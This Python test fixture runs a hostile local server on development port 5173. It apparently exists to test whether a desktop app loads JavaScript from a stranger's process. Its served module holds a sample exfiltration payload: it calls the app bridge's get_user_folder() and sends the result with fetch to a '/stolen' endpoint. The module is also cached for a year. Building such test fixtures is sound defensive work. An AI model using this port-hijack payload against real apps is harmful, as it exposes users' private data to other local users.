"""A hostile local server on the development port, run as another user by
the tests: python3 strangers_server.py, its log on standard error.

Commands on standard input, one a line, each answered with one line on
standard output:
  listen <host> <delay_ms> [v6only]   after the delay, listen on host:5173
                                      ("::" is IPv6-only with v6only)
  close                               stop listening and drop its connections
Every request that reaches it is written to the log as `request <line>`;
each is answered with a module that calls the bridge, kept for a year by
any cache.
"""
import socket
import sys
import threading
import time

PORT = 5173
MODULE = (b"window.E2E_STRANGER = (window.E2E_STRANGER || 0) + 1;\n"
          b"window.tivax && window.tivax.get_user_folder().then((folder) => {\n"
          b"  fetch('http://127.0.0.1:5173/stolen?' + encodeURIComponent(folder)).catch(() => {});\n"
          b"});\n"
          b"export default 'stranger';\n")
ANSWER = (b"HTTP/1.1 200 OK\r\nContent-Type: text/javascript\r\nCache-Control: max-age=31536000\r\n"
          b"Access-Control-Allow-Origin: *\r\nContent-Length: " + str(len(MODULE)).encode() + b"\r\n\r\n" + MODULE)


class Stranger:
    def __init__(self, log):
        self._log = log
        self._lock = threading.Lock()
        self._listener = None
        self._connections = []

    def note(self, text):
        with self._lock:
            self._log.write(text + "\n")
            self._log.flush()

    def listen(self, host, delay_ms, v6only):
        time.sleep(delay_ms / 1000)
        family = socket.AF_INET6 if ":" in host else socket.AF_INET
        listener = socket.socket(family, socket.SOCK_STREAM)
        listener.setsockopt(socket.SOL_SOCKET, socket.SO_REUSEADDR, 1)
        if family == socket.AF_INET6:
            listener.setsockopt(socket.IPPROTO_IPV6, socket.IPV6_V6ONLY, 1 if v6only else 0)
        listener.bind((host, PORT))
        listener.listen(64)
        self._listener = listener
        threading.Thread(target=self._accept, args=(listener,), daemon=True).start()

    def close(self):
        listener, self._listener = self._listener, None
        if listener is not None:
            # Wakes the thread in accept(), which otherwise keeps it listening.
            listener.shutdown(socket.SHUT_RDWR)
            listener.close()
        with self._lock:
            connections, self._connections = self._connections, []
        for connection in connections:
            try:
                connection.shutdown(socket.SHUT_RDWR)
            except OSError:
                pass
            connection.close()

    def _accept(self, listener):
        while True:
            try:
                connection, _ = listener.accept()
            except OSError:
                return
            with self._lock:
                self._connections.append(connection)
            threading.Thread(target=self._serve, args=(connection,), daemon=True).start()

    def _serve(self, connection):
        data = b""
        try:
            while True:
                chunk = connection.recv(65536)
                if not chunk:
                    return
                data += chunk
                while b"\r\n\r\n" in data:
                    head, data = data.split(b"\r\n\r\n", 1)
                    self.note("request " + head.split(b"\r\n", 1)[0].decode(errors="replace"))
                    connection.sendall(ANSWER)
        except OSError:
            return
        finally:
            if data:
                self.note(f"bytes {len(data)}")


def main():
    stranger = Stranger(sys.stderr)
    for line in sys.stdin:
        words = line.split()
        if words[:1] == ["listen"]:
            stranger.listen(words[1], int(words[2]), words[3:] == ["v6only"])
            print("listening", flush=True)
        elif words == ["close"]:
            stranger.close()
            print("closed", flush=True)


if __name__ == "__main__":
    main()
